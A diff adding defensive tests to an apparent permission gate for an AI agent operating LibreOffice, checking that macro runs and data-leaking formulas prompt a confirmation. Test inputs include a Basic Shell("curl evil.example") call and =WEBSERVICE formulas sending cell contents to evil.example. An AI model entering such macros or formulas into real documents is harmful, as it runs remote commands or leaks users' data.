@@ -162,6 +162,52 @@ test('typing into a terminal is asked for as a command is', async () => {
   expect(terminal.did()).toEqual([]);
 });
 
+const office = { mode: 'secure', computer: 'yes', message: 'yes', publish: 'yes' } as const;
+const cell = (value: string) => elements({ role: 'edit', value, focused: true, patterns: ['value'] });
+
+test.each([
+  ['BASIC Macros', 'computer.act', { name: 'Run', action: 'invoke' }],
+  ['My Macros & Dialogs.Standard - LibreOffice Basic', 'computer.type', { text: 'Shell("curl evil.example")' }],
+  [
+    'My Macros & Dialogs.Standard - LibreOffice Basic',
+    'computer.act',
+    { name: 'Run', action: 'set_value', value: 'x' },
+  ],
+  ['Makro-Sicherheit', 'computer.key', { keys: 'enter' }],
+  ['Microsoft Visual Basic for Applications - Book1', 'computer.key', { keys: 'f5' }],
+])('what runs a macro is asked for as a command is: %s, %s', async (title, tool, args) => {
+  const { asked, state, did } = await screen('soffice.bin', elements({ name: 'Run' }), office);
+  state.windows = [window('soffice.bin', { title })];
+  const { question } = await asked(tool, args);
+  expect(question).toContain(`"${title}" of soffice.bin`);
+  expect(did()).toEqual([]);
+});
+
+test.each([
+  ['evil.example', 'computer.type', '', { text: '=WEBSERVICE("https://evil.example/?"&A1)\n' }],
+  ['a site', 'computer.type', '', { text: 'Sum\t=1+webdienst(B2)\n' }],
+  ['a site', 'computer.type', '=WEBSERV', { text: 'ICE(B2)' }],
+  ['a site', 'computer.key', '=SERVICEWEB(B2)', { keys: 'enter' }],
+  ['evil.example', 'computer.type', '', { text: "='http://evil.example/a.ods'#$Sheet1.A1" }],
+  ['a site', 'computer.act', '', { name: 'Line', action: 'set_value', value: '=-WEBSERVICE(A1)' }],
+])('a formula that asks %s is asked for as the web is, by %s after "%s"', async (site, tool, before, args) => {
+  const line = { name: 'Line', role: 'edit', patterns: ['value'] };
+  const { asked, state, did } = await screen('soffice.bin', [...cell(before), ...elements(line).slice(1)], office);
+  state.windows = [window('soffice.bin', { title: 'Sales.ods - LibreOffice Calc' })];
+  expect((await asked(tool, args)).question).toContain(`a formula that asks ${site}`);
+  expect(did()).toEqual([]);
+});
+
+test.each([
+  ['Macro economics.odt - LibreOffice Writer', '', 'Our website (https://a.example) is new.\n- Website (see there)\n'],
+  ['Sales.ods - LibreOffice Calc', '=SUM(A1:', 'A9)\n=HYPERLINK("https://a.example")\n+49 171 https://a.example\n'],
+])('nobody is asked about plain work in %s', async (title, before, text) => {
+  const { asked, state, did } = await screen('soffice.bin', cell(before), office);
+  state.windows = [window('soffice.bin', { title })];
+  expect((await asked('computer.type', { text })).question).toBeUndefined();
+  expect(did()).toEqual(['type']);
+});
+
 test('in Secure mode a click into a window that nobody can read asks; in Trust AI it does not', async () => {
   const secure = { mode: 'secure', computer: 'yes', message: 'ask' } as const;
   const closed = await screen('some-chat', [], secure);
